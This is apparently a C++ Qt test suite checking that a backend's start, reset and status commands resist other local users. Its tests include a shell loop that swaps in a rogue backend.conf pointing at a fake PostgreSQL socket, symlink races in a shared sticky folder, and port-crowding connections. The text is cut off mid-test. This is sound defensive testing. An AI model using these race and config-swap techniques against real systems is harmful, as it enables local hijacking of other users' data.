// telmora-test: backend
// Another local user can neither read the owner's books nor strand them. A start closes the
// folder it runs in (and the folders it makes) to other users; a folder others may write that
// cannot be closed is refused. Neither the lifecycle nor the gateway reads a backend.conf, a
// secret or an outbox that is not the running user's own or that others may write, also when
// another user swaps one in while the owner starts. PostgreSQL's sockets go where only the
// owner makes names, never to a name another user can take first.
#include "support/LifecycleSupport.h"
#include "support/OthersSwap.h"
#include "support/TestBackend.h"

#include <QCryptographicHash>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QThread>
#include <QtTest>

#include <cstring>
#include <memory>

#include <fcntl.h>
#include <grp.h>
#include <poll.h>
#include <pwd.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace Lifecycle;

namespace {

// The folder PostgreSQL of the cluster listens in, as its postmaster.pid says.
QString socketFolder(const QString& base) { return readFile(base + "/pgdata/postmaster.pid").split(u'\n').value(4); }

struct Stat {
    bool there = false;
    bool dir = false, link = false;
    uint uid = 0;
    uint mode = 0;
};
Stat lstatOf(const QString& path)
{
    struct stat st {};
    Stat s;
    if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
        return s;
    return {true, S_ISDIR(st.st_mode), S_ISLNK(st.st_mode), st.st_uid, uint(st.st_mode & 07777)};
}
uint uidOf(const QString& user)
{
    const passwd* pw = ::getpwnam(user.toLocal8Bit().constData());
    return pw ? pw->pw_uid : uint(-1);
}

// The socket another user's PostgreSQL would listen on: whoever connects there is seen.
class OthersPostgres {
public:
    explicit OthersPostgres(const QString& dir)
    {
        m_fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
        sockaddr_un a{};
        a.sun_family = AF_UNIX;
        const QByteArray path = QFile::encodeName(dir + "/.s.PGSQL.5432");
        std::memcpy(a.sun_path, path.constData(), size_t(path.size()));
        m_ok = path.size() < qsizetype(sizeof a.sun_path) && ::bind(m_fd, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0
            && ::chmod(path.constData(), 0777) == 0 && ::listen(m_fd, 64) == 0;
    }
    ~OthersPostgres() { ::close(m_fd); }
    bool ok() const { return m_ok; }
    // Someone connected since the last look.
    bool reached()
    {
        bool any = false;
        for (int c; (c = ::accept4(m_fd, nullptr, nullptr, SOCK_CLOEXEC)) >= 0;) {
            ::close(c);
            any = true;
        }
        return any;
    }

private:
    int m_fd = -1;
    bool m_ok = false;
};

// Another user's command, run until it is ended (its whole process group).
class OthersLoop {
public:
    OthersLoop(const QString& user, const QString& shell)
    {
        m_p.setChildProcessModifier([] { ::setpgid(0, 0); });
        if (user.isEmpty())
            m_p.start("sh", {"-c", shell});
        else
            m_p.start("runuser", {"-u", user, "--", "sh", "-c", shell});
        m_p.waitForStarted();
    }
    ~OthersLoop() { end(); }
    void end()
    {
        if (m_p.state() != QProcess::NotRunning)
            ::kill(-pid_t(m_p.processId()), SIGKILL);
        m_p.waitForFinished();
    }

private:
    QProcess m_p;
};

// The C library's words for a refused chmod (as the program's C locale has them), which a
// sentence of the backend's never holds.
const QString noErrno = QStringLiteral("Operation not permitted");

// Runs the program as the place's user.
int asRunner(const Place& place, const QString& program, const QStringList& args)
{
    if (place.options.asUser.isEmpty())
        return QProcess::execute(program, args);
    return QProcess::execute("runuser", QStringList{"-u", place.options.asUser, "--", program} + args);
}
// Runs, as the place's user, the mv a refusal gives as the way out: whether it did so.
bool followsAdvice(const Place& place, const QString& refusal)
{
    const QRegularExpressionMatch mv = QRegularExpression("\\(mv (\\S+) (\\S+)\\)").match(refusal);
    return mv.hasMatch() && asRunner(place, "mv", {mv.captured(1), mv.captured(2)}) == 0;
}
// What another user leaves readable to all: the dangerous kind, which the owner's programs could read.
QFile::Permissions readable(bool folder)
{
    const QFile::Permissions r = QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther;
    return folder ? r | QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther : r;
}
const QFile::Permissions openToAll = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup
    | QFile::WriteGroup | QFile::ExeGroup | QFile::ReadOther | QFile::WriteOther | QFile::ExeOther;

} // namespace

class tst_BackendOtherUsers : public Lifecycle::Test {
    Q_OBJECT

    // What other users may do to the folder by its mode: nothing but, as root (whose
    // PostgreSQL's user passes through to the cluster in it), pass through.
    static bool closed(const Place& place, const QString& dir)
    {
        return (lstatOf(dir).mode & (place.user.isEmpty() ? 066 : 077)) == 0;
    }

private:
    // hem/Bok in the place, the owner's, started, beside delad/, a sticky folder open to all (as
    // /tmp) where another user puts links. Empty where it could not be made so, and why.
    QString startedBesideSharedFolder(Place& place, QString& why) const
    {
        const QString home = place.path + "/hem", data = home + "/Bok", shared = place.path + "/delad";
        place.track(data);
        if (!passable(place.path) || !QDir().mkpath(home) || !place.give(home) || !QDir().mkpath(shared)
            || ::chmod(QFile::encodeName(shared).constData(), 01777) != 0) {
            why = "the folders could not be made";
            return {};
        }
        const Run started = place.script(QStringList{"start"} + startOptions(data));
        why = started.err;
        return started.exitCode == 0 ? data : QString();
    }

private slots:
    // Another user crowds the gateway's port with connections that send nothing, opened anew as
    // each is closed. The gateway runs and holds its port: status says it runs (exit 0), never
    // that it does not answer, and ensure-running (every launch) goes on and hands out its URL.
    // Where the owner's probe goes unanswered in time, both say it is busy and with whose
    // connections; once they end, status says it runs as before.
    void aGatewayCrowdedByAnotherUserIsSaidBusy_data() { BackendScript::whoRows(); }
    void aGatewayCrowdedByAnotherUserIsSaidBusy()
    {
        QFETCH(QString, who);
        const QString other = BackendScript::otherUser();
        if (other.isEmpty())
            QSKIP("another user is played by root alone");
        TELMORA_PLACE(Place, place, who);
        const QString data = place.folder("Bok");
        const Run started = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(started.exitCode == 0, qPrintable(started.err));
        const int port = portOf(data);
        QVERIFY(port > 0);

        QProcess crowd;
        crowd.setChildProcessModifier([] { ::setpgid(0, 0); });
        crowd.start("runuser", {"-u", other, "--", TELMORA_TEST_CROWD, QString::number(port), "1200"});
        const auto endCrowd = [&] {
            if (crowd.state() != QProcess::NotRunning && crowd.processId() > 0)
                ::kill(-pid_t(crowd.processId()), SIGKILL);
            crowd.waitForFinished();
        };
        auto ended = qScopeGuard(endCrowd);
        QByteArray said;
        while (!said.contains("held") && crowd.state() != QProcess::NotRunning && crowd.waitForReadyRead(20000))
            said += crowd.readAllStandardOutput();
        QVERIFY2(said.contains("held"), qPrintable(said + crowd.readAllStandardError()));

        const auto saysBusy = [&](const QString& text) {
            return text.contains("busy") && text.contains(QRegularExpression("\\d+ connections of " + other + " to port "
                                                                             + QString::number(port)));
        };
        for (const QString& command : {QStringLiteral("status"), QStringLiteral("ensure-running")}) {
            const Run run = place.script(command == "status" ? QStringList{"status", "--data", data}
                                                             : QStringList{"ensure-running"} + startOptions(data));
            const QString all = run.out + run.err;
            QVERIFY2(run.exitCode == 0, qPrintable(command + ": " + all));
            QVERIFY2(!all.contains("not answering") && !all.contains("does not answer on port"), qPrintable(all));
            QVERIFY2(run.out.contains("URL:"), qPrintable(all));
            if (command == "status")
                QVERIFY2(run.out.contains(QRegularExpression("Gateway: +running")), qPrintable(all));
            // Busy only where the owner went unanswered; then the words name who crowds it.
            QVERIFY2(!all.contains("busy") || saysBusy(all), qPrintable(all));
        }
        endCrowd();
        Run after;
        QTRY_VERIFY2_WITH_TIMEOUT((after = place.script({"status", "--data", data})).exitCode == 0 && !after.out.contains("busy"),
                                  qPrintable(after.out + after.err), 30000);
    }

    // A start closes the folder to other users: one that was open to them, and the folders it
    // makes on the way to a new one, also under umask 000. A folder other users may write
    // whose mode cannot be changed is refused before anything is made in it.
    void folderIsClosedToOthersAtStart_data()
    {
        rowsForEachUser("folder", {"an open folder", "new parents under umask 000", "an open folder that cannot be closed"});
    }
    void folderIsClosedToOthersAtStart()
    {
        QFETCH(QString, who);
        QFETCH(QString, folder);
        Place place(who);
        if (!place.skip().isEmpty())
            QSKIP(qPrintable(place.skip()));
        if (folder.endsWith("cannot be closed") && !isRoot())
            QSKIP("a folder whose mode cannot be changed is made with chattr +i, which needs root");
        QVERIFY(place.ok());
        const QString parents = place.path + "/Nya/Mappar";
        const QString data = folder.startsWith("new") ? parents + "/Bok" : place.path + "/Bok";
        place.track(data);
        if (folder.startsWith("an open folder")) {
            QVERIFY(QDir().mkpath(data) && place.give(data) && QFile::setPermissions(data, openToAll));
        }
        if (folder.endsWith("cannot be closed")) {
            QCOMPARE(QProcess::execute("chattr", {"+i", data}), 0);
            auto unlocked = qScopeGuard([&] { QProcess::execute("chattr", {"-i", data}); });
            const Run run = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY(run.exitCode != 0);
            QVERIFY2(ownMessage(run.err, {data}) && run.err.contains("--data DIR") && !run.err.contains(noErrno),
                     qPrintable(run.err));
            QCOMPARE(QDir(data).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), QStringList());
            return;
        }
        const mode_t umask = folder.contains("umask 000") ? ::umask(0) : ::umask(022);
        const Run run = place.script(QStringList{"start"} + startOptions(data));
        ::umask(umask);
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        for (const QString& dir : folder.startsWith("new") ? QStringList{place.path + "/Nya", parents, data} : QStringList{data})
            QVERIFY2(closed(place, dir), qPrintable(dir + ": " + QString::number(lstatOf(dir).mode, 8)));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
    }

    // Every other command on a folder the owner left open to all closes it first, as a start
    // does, and says so: another user who could write in it before the command cannot after it,
    // and the command does its work. One whose mode cannot be changed is refused, as it is.
    void everyCommandClosesAnOpenFolderFirst_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("command");
        QTest::addColumn<bool>("closable");
        for (const char* who : {"root", "owner"}) {
            for (const char* command : {"stop", "status", "reset", "psql", "adopt", "create-user", "set-password", "certificate-path"})
                QTest::addRow("%s, %s", who, command) << who << command << true;
            QTest::addRow("%s, status, a folder that cannot be closed", who) << who << "status" << false;
        }
    }
    void everyCommandClosesAnOpenFolderFirst()
    {
        QFETCH(QString, who);
        QFETCH(QString, command);
        QFETCH(bool, closable);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        Place place(who);
        QVERIFY(place.ok());
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QVERIFY(passable(place.path));
        const QString data = place.folder("Bok"), email = TestBackend::uniqueEmail("oppen");
        const Run started = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(started.exitCode == 0, qPrintable(started.err));
        if (command == "set-password")
            QVERIFY(!createUser(place, data, email).isEmpty());
        QVERIFY(QFile::setPermissions(data, openToAll)); // as the owner may leave it
        const QString theirs = data + "/annans";
        auto othersMake = [&] {
            QProcess touch;
            touch.setStandardErrorFile(QProcess::nullDevice());
            touch.start("runuser", {"-u", other, "--", "touch", theirs});
            return touch.waitForFinished() && touch.exitCode() == 0;
        };
        QVERIFY(othersMake() && QFile::remove(theirs));

        QStringList args{command, "--data", data};
        QByteArray input;
        if (command == "reset")
            args << "--yes";
        else if (command == "psql")
            args << "--" << "-c" << "select 1";
        if (command == "create-user" || command == "set-password") {
            args.insert(1, command == "create-user" ? TestBackend::uniqueEmail("oppen") : email);
            input = password.toUtf8() + "\n";
        }
        if (!closable) {
            QCOMPARE(QProcess::execute("chattr", {"+i", data}), 0);
            auto unlocked = qScopeGuard([&] { QProcess::execute("chattr", {"-i", data}); });
            const Run refused = place.script(args, input);
            QVERIFY(refused.exitCode != 0);
            QVERIFY2(ownMessage(refused.err, {data}) && refused.err.contains("mode 0777") && refused.err.contains("--data DIR")
                         && !refused.err.contains(noErrno),
                     qPrintable(refused.err));
            QCOMPARE(lstatOf(data).mode, 0777u);
            unlocked.dismiss();
            QCOMPARE(QProcess::execute("chattr", {"-i", data}), 0);
            place.script({"stop", "--data", data});
            return;
        }
        const Run run = place.script(args, input);
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        QVERIFY2(run.err.contains("closed " + data + " to other users (it was mode 0777)"), qPrintable(run.err));
        QVERIFY2(closed(place, data), qPrintable(QString::number(lstatOf(data).mode, 8)));
        QVERIFY(!othersMake() && !QFileInfo::exists(theirs));
        place.script({"stop", "--data", data});
    }

    // Another user who may write in the owner's folder (here one the owner left open) swaps
    // a backend.conf of its own in, again and again, before or while the owner starts: its
    // settings point at that user's PostgreSQL. The owner's backend never connects there; the
    // start closes the folder, or refuses the file it finds another user's, naming it; moved
    // aside as the refusal says, the start goes on in a folder closed to others.
    void swappedSettingsAreNeverRead_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<bool>("before");
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, swapped in before the start", who) << who << true;
            QTest::addRow("%s, swapped in while it starts", who) << who << false;
        }
    }
    void swappedSettingsAreNeverRead()
    {
        QFETCH(QString, who);
        QFETCH(bool, before);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        Place place(who);
        QVERIFY(place.ok());
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QVERIFY(passable(place.path));
        const QString data = place.folder("Bok"), theirs = place.path + "/annans";
        QVERIFY(QDir().mkpath(data) && place.give(data) && QFile::setPermissions(data, openToAll));
        if (!before) {
            Run first = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY2(first.exitCode == 0, qPrintable(first.err));
            QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
            QVERIFY(QFile::setPermissions(data, openToAll)); // as the owner may leave it
        }
        QVERIFY(QDir().mkpath(theirs));
        OthersPostgres postgres(theirs);
        QVERIFY(postgres.ok());
        const QByteArray at = "host=" + QFile::encodeName(theirs) + " port=5432 dbname=telmora";
        QVERIFY(BackendScript::writeFile(theirs + "/backend.conf",
                                         "listen=127.0.0.1\nport=0\nrest_conninfo=" + at + " user=authenticator\nadmin_conninfo=" + at
                                             + " user=postgres\npublishable_key=" + key.toUtf8() + "\noutbox=" + QFile::encodeName(theirs)
                                             + "/outbox\nstorage=" + QFile::encodeName(theirs) + "/storage\njwt_secret_file="
                                             + QFile::encodeName(theirs) + "/jwt-secret\n"));
        QVERIFY(BackendScript::writeFile(theirs + "/jwt-secret", QByteArray(48, 'k') + "\n"));
        QVERIFY(QDir().mkpath(theirs + "/outbox") && QDir().mkpath(theirs + "/storage"));
        QVERIFY(BackendScript::giveTo(theirs, other));
        const QString swap = "while :; do cp '" + theirs + "/backend.conf' '" + theirs + "/t' && mv -f '" + theirs + "/t' '"
            + data + "/backend.conf'; done 2>/dev/null";
        OthersLoop loop(other, swap);
        if (before) {
            QElapsedTimer waited;
            waited.start();
            while (lstatOf(data + "/backend.conf").uid != uidOf(other) && waited.elapsed() < 10000)
                QThread::msleep(10);
            QCOMPARE(lstatOf(data + "/backend.conf").uid, uidOf(other));
        }
        const Run run = place.script(QStringList{"start"} + startOptions(data));
        loop.end();
        QVERIFY2(!postgres.reached(), qPrintable("the owner's backend connected to another user's PostgreSQL: " + run.err));
        QVERIFY2(closed(place, data), qPrintable(QString::number(lstatOf(data).mode, 8)));
        if (run.exitCode != 0) {
            QVERIFY2(ownMessage(run.err, {data + "/backend.conf"}) && run.err.contains(other), qPrintable(run.err));
            QVERIFY2(followsAdvice(place, run.err), qPrintable(run.err));
            const Run again = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY2(again.exitCode == 0, qPrintable(again.err));
        } else {
            QVERIFY(before == false);
        }
        QVERIFY(!postgres.reached());
        const Stat conf = lstatOf(data + "/backend.conf");
        QCOMPARE(conf.uid, place.user.isEmpty() ? 0u : uidOf(place.user));
        QCOMPARE(conf.mode, 0600u);
        QCOMPARE(place.script({"status", "--data", data}).exitCode, 0);
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
    }

    // A folder above the data folder that another user may write in and that is not sticky, or
    // that is another user's, lets that user put a folder of their own in the data folder's
    // place while a command works in it. Every command refuses such a folder, naming the
    // parent and the way out, and changes nothing, nor makes a new folder there; a sticky
    // folder open to all (as /tmp) is no such parent. Given through a link of the runner's
    // own, the folder the way out moves is the one the link leads to; a link in the open folder,
    // which its maker may point anywhere, is moved itself, and where it leads is no command's.
    void parentsOthersMayWriteAreRefused_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("owner"); // the parent's: "root", "runner" (who runs the backend) or "other"
        QTest::addColumn<uint>("mode");
        QTest::addColumn<bool>("othersGroup"); // its group is another user's
        QTest::addColumn<QString>("below");     // the folders between the parent and the data folder
        QTest::addColumn<bool>("refused");
        // The data folder given by a link: of the runner's beside the parent ("own"), or of
        // another user's in it ("other's"); else by its path.
        QTest::addColumn<QString>("link");
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, in root's folder open to all", who) << who << "root" << 0777u << false << "" << true << "";
            QTest::addRow("%s, two folders below root's folder open to all", who)
                << who << "root" << 0777u << false << "Böcker/2026" << true << "";
            QTest::addRow("%s, in another user's folder open to all", who) << who << "other" << 0777u << false << "" << true << "";
            QTest::addRow("%s, in another user's folder closed to others", who) << who << "other" << 0755u << false << "" << true << "";
            QTest::addRow("%s, in its own folder open to all", who) << who << "runner" << 0777u << false << "" << true << "";
            QTest::addRow("%s, in root's folder another user's group may write", who) << who << "root" << 0775u << true << "" << true << "";
            QTest::addRow("%s, in root's sticky folder open to all", who) << who << "root" << 01777u << false << "" << false << "";
            QTest::addRow("%s, in root's folder closed to others' writes", who) << who << "root" << 0755u << false << "" << false << "";
            QTest::addRow("%s, in another user's folder open to all, through a link of its own", who)
                << who << "other" << 0777u << false << "" << true << "own";
            QTest::addRow("%s, in its own folder open to all, through a link of its own", who)
                << who << "runner" << 0777u << false << "" << true << "own";
            QTest::addRow("%s, in its own folder open to all, through another user's link in it", who)
                << who << "runner" << 0777u << false << "" << true << "other's";
        }
    }
    void parentsOthersMayWriteAreRefused()
    {
        QFETCH(QString, who);
        QFETCH(QString, owner);
        QFETCH(uint, mode);
        QFETCH(bool, othersGroup);
        QFETCH(QString, below);
        QFETCH(bool, refused);
        QFETCH(QString, link);
        if (!isRoot())
            QSKIP("a parent of root's or of another user's is made with chown, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        const passwd* pw = ::getpwnam(other.toLocal8Bit().constData());
        QVERIFY(pw);
        const uid_t otherUid = pw->pw_uid;
        const gid_t otherGid = pw->pw_gid;
        QVERIFY(passable(place.path));
        const QString parent = place.path + "/delad";
        const QString inner = below.isEmpty() ? parent : parent + u'/' + below;
        const QString data = inner + "/Bok", fresh = inner + "/Ny";
        place.track(data);
        place.track(fresh);
        // Made and started as the folder's own first, then the parent becomes the row's.
        QVERIFY(QDir().mkpath(inner) && place.give(parent));
        QVERIFY(QFile::setPermissions(parent, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ExeGroup
                                                  | QFile::ExeOther));
        Run run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
        const QStringList before = entries(data);
        const QByteArray conf = readBytes(data + "/backend.conf"), secret = readBytes(data + "/jwt-secret");
        const QByteArray p = QFile::encodeName(parent);
        const uid_t runner = place.user.isEmpty() ? 0 : uidOf(place.user);
        const uid_t parentUid = owner == "root" ? 0 : owner == "other" ? otherUid : runner;
        QCOMPARE(::chown(p.constData(), parentUid, othersGroup ? otherGid : gid_t(-1)), 0);
        QCOMPARE(::chmod(p.constData(), mode_t(mode)), 0);
        // As the folder was, so that the place's own reset at the end may work in it.
        auto restored = qScopeGuard([&] {
            ::chown(p.constData(), runner, gid_t(-1));
            ::chmod(p.constData(), 0711);
        });

        if (!refused) {
            run = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY2(run.exitCode == 0, qPrintable(run.err));
            QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
            return;
        }
        const QString given = link == "own" ? place.path + "/genväg" : link == "other's" ? parent + "/skrap" : data;
        if (!link.isEmpty())
            QVERIFY(QFile::link(data, given)
                    && ::lchown(QFile::encodeName(given).constData(), link == "own" ? runner : otherUid, gid_t(-1)) == 0);
        const QList<QStringList> commands{QStringList{"start"} + startOptions(given), {"reset", "--yes", "--data", given},
                                          {"status", "--data", given}, {"stop", "--data", given},
                                          {"create-user", "du@example.se", "--data", given},
                                          QStringList{"start"} + startOptions(fresh)};
        const QRegularExpression namesParent(QRegularExpression::escape(parent) + "(?!/)");
        for (const QStringList& command : commands) {
            run = place.script(command, "hemligt-lösen\nhemligt-lösen\n");
            const QString said = command.join(u' ') + ": " + run.err;
            QVERIFY2(run.exitCode != 0 && run.exitCode != 3, qPrintable(said));
            // The parent itself, not only as the start of the data folder's path.
            QVERIFY2(ownMessage(run.err) && run.err.contains(namesParent)
                         && run.err.contains(command.contains(fresh) ? "(--data DIR)" : "mv "),
                     qPrintable(said));
            // What it moves is the data folder itself, or another user's link as the link it is.
            const QString moved = link == "other's" ? given : data;
            QVERIFY2(command.contains(fresh) || run.err.contains("(mv " + moved + " DIR)"), qPrintable(said));
            QVERIFY2(link != "other's" || !run.err.contains(" " + data), qPrintable(said));
            if (owner == "other")
                QVERIFY2(run.err.contains(other), qPrintable(said));
            else
                QVERIFY2(run.err.contains(othersGroup ? "chmod g-w " + parent : "chmod o-w " + parent)
                             && run.err.contains("chmod +t " + parent),
                         qPrintable(said));
        }
        QCOMPARE(entries(data), before);
        QCOMPARE(readBytes(data + "/backend.conf"), conf);
        QCOMPARE(readBytes(data + "/jwt-secret"), secret);
        QVERIFY(!QFileInfo::exists(fresh));
    }

    // Another user puts a link in a sticky folder open to all (as /tmp) that names the owner's
    // data folder, or the folder above it. No command follows it, also where the system
    // would (fs.protected_symlinks=0): reset, stop, status and start through it are refused
    // before anything is done, naming the folder's own path to give instead, and the books,
    // the running backend and the folder are as they were; nor is a new folder made through
    // it. A link the runner or root made is followed as before, and a reset through it says
    // which folder it emptied.
    void othersLinkIsNotFollowed_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("maker"); // of the link: "other", "runner" or "root"
        QTest::addColumn<bool>("above");    // it names the folder above the data folder
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, another user's link to the folder", who) << who << "other" << false;
            QTest::addRow("%s, another user's link to the folder above", who) << who << "other" << true;
            QTest::addRow("%s, its own link to the folder", who) << who << "runner" << false;
        }
        QTest::addRow("owner, root's link to the folder above") << "owner" << "root" << true;
    }
    void othersLinkIsNotFollowed()
    {
        QFETCH(QString, who);
        QFETCH(QString, maker);
        QFETCH(bool, above);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QString why;
        const QString data = startedBesideSharedFolder(place, why), home = place.path + "/hem", shared = place.path + "/delad";
        QVERIFY2(!data.isEmpty(), qPrintable(why));
        const QString real = QFileInfo(home).canonicalFilePath() + "/Bok";
        const QString email = TestBackend::uniqueEmail("lank");
        const QString userId = fillBooks(place, data, email);
        QVERIFY(!userId.isEmpty());
        const QString gateway = readFile(data + "/gateway.pid");

        // As the owner gives it: relative to the folder it works in.
        const QString link = shared + "/skrap", given = above ? "delad/skrap/Bok" : "delad/skrap";
        const QString user = maker == "other" ? other : maker == "runner" ? place.user : QString();
        const QStringList ln{"ln", "-s", above ? home : data, link};
        QCOMPARE(user.isEmpty() ? QProcess::execute(ln[0], ln.mid(1)) : QProcess::execute("runuser", QStringList{"-u", user, "--"} + ln), 0);
        QVERIFY(lstatOf(link).link);
        QCOMPARE(lstatOf(link).uid, user.isEmpty() ? 0u : uidOf(user));
        place.options.workingDir = place.path;

        if (maker != "other") {
            const Run status = place.script({"status", "--data", given});
            QVERIFY2(status.exitCode == 0 && status.out.contains("Data folder: " + real + "\n"), qPrintable(status.out + status.err));
            const Run stopped = place.script({"stop", "--data", given});
            QVERIFY2(stopped.exitCode == 0 && !alive(gateway.toLongLong()), qPrintable(stopped.err));
            const Run again = place.script(QStringList{"start"} + startOptions(given));
            QVERIFY2(again.exitCode == 0, qPrintable(again.err));
            const Run reset = place.script({"reset", "--yes", "--data", given});
            QVERIFY2(reset.exitCode == 0 && ownMessage(reset.err) && reset.err.contains("emptied " + real), qPrintable(reset.err));
            QVERIFY(!QFileInfo::exists(data + "/backend.conf"));
            return;
        }
        const QStringList before = entries(data);
        const QString fresh = above ? "delad/skrap/Ny" : QString();
        QList<QStringList> commands{{"reset", "--yes", "--data", given}, {"stop", "--data", given}, {"status", "--data", given},
                                    QStringList{"start"} + startOptions(given), {"psql", "--data", given, "--", "-c", "select 1"}};
        if (above)
            commands << QStringList{"start"} + startOptions(fresh);
        for (const QStringList& command : commands) {
            const Run run = place.script(command);
            const QString said = command.join(u' ') + ": " + QString::number(run.exitCode) + u' ' + run.out + run.err;
            QVERIFY2(run.exitCode != 0 && run.exitCode != 3 && run.out.isEmpty(), qPrintable(said));
            // The link and its maker named, where it leads and whose that is; the folder's own path
            // to give in its place, but for a command that deletes, which the link's maker aimed.
            const bool made = command.contains(fresh) && above;
            const QString instead = made ? QFileInfo(home).canonicalFilePath() + "/Ny" : real;
            const QString whose = (made ? "to be made in a folder of " : "") + (place.user.isEmpty() ? "root" : place.user) + "'s";
            QVERIFY2(ownMessage(run.err, {QFileInfo(place.path).canonicalFilePath() + "/delad/skrap"}) && run.err.contains(other)
                         && (run.err.contains("leads to " + instead + ", " + whose)
                             || run.err.contains("names " + instead + ", " + whose)),
                     qPrintable(said));
            const bool deletes = command[0] == "reset" || command[0] == "psql";
            QVERIFY2(run.err.contains("--data " + instead) != deletes, qPrintable(said));
            QVERIFY2(!deletes || !run.err.contains("scripts/backend"), qPrintable(said));
        }
        QVERIFY(!QFileInfo::exists(home + "/Ny"));
        QCOMPARE(entries(data), before);
        QCOMPARE(readFile(data + "/gateway.pid"), gateway);
        QVERIFY(alive(gateway.toLongLong()));
        QVERIFY(booksServed(data, email, userId));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
    }

    // Another user swaps their link to the owner's data folder with a folder of their own, again
    // and again, while the owner resets through its name. The folder a command works on is the
    // one its walk judged, never the path resolved once more: every reset is refused, and the
    // books are as they were.
    void swappedLinkIsNeverFollowed_data()
    {
        QTest::addColumn<QString>("who");
        for (const char* who : {"root", "owner"})
            QTest::newRow(who) << who;
    }
    void swappedLinkIsNeverFollowed()
    {
        QFETCH(QString, who);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QString why;
        const QString data = startedBesideSharedFolder(place, why), shared = place.path + "/delad";
        QVERIFY2(!data.isEmpty(), qPrintable(why));
        Run run;
        const QString email = TestBackend::uniqueEmail("byte");
        const QString userId = fillBooks(place, data, email);
        QVERIFY(!userId.isEmpty());
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
        const QStringList before = entries(data);

        const QString link = shared + "/skrap", theirs = shared + "/annans";
        QCOMPARE(QProcess::execute("runuser", {"-u", other, "--", "ln", "-s", data, link}), 0);
        QCOMPARE(QProcess::execute("runuser", {"-u", other, "--", "mkdir", theirs}), 0);
        OthersSwap swap(other, link, theirs);
        QVERIFY(swap.ok());
        QCOMPARE(swap.first(), 0);
        // Nor is the owner told that their own folder is another's, or handed a reset through the link.
        const QString runner = place.user.isEmpty() ? QStringLiteral("root") : place.user;
        for (int attempt = 0; attempt < 40; ++attempt) {
            run = place.script({"reset", "--yes", "--data", link});
            QVERIFY2(run.exitCode != 0 && ownMessage(run.err), qPrintable(QString::number(attempt) + u' ' + run.err));
            QVERIFY2(!run.err.contains("belongs to " + runner + ",") && !run.err.contains("--data " + data)
                         && !run.err.contains("--data " + QFileInfo(data).canonicalFilePath()),
                     qPrintable(QString::number(attempt) + u' ' + run.err));
        }
        swap.end();
        QCOMPARE(entries(data), before);
        run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        QVERIFY(booksServed(data, email, userId));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
    }

    // The owner moves a running folder in a sticky folder open to all, and another user makes a
    // folder of their own at its old path: one that links its db/ to the owner's other running
    // folder, one that holds a socket of theirs where PostgreSQL's socket was, or one left empty.
    // PostgreSQL acts through the path it started with as it stops (it removes its socket and
    // its lock there), so the stop stops nothing and names that folder and its maker; status and
    // start find the moved folder's PostgreSQL where it is now and connect nowhere through the
    // old path. The other folder runs on and answers; once the old path is gone the stop ends it
    // cleanly.
    void movedFolderActsOnNothingOthersPlaced_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("placed");
        for (const char* who : {"root", "owner"})
            for (const char* placed : {"a link to the other folder's db", "a socket of theirs", "an empty folder"})
                QTest::addRow("%s, %s", who, placed) << who << placed;
    }
    void movedFolderActsOnNothingOthersPlaced()
    {
        QFETCH(QString, who);
        QFETCH(QString, placed);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QString why;
        // The owner's other running folder.
        const QString running = startedBesideSharedFolder(place, why), shared = place.path + "/delad";
        QVERIFY2(!running.isEmpty(), qPrintable(why));
        QCOMPARE(clusterBase(running), running + "/db");
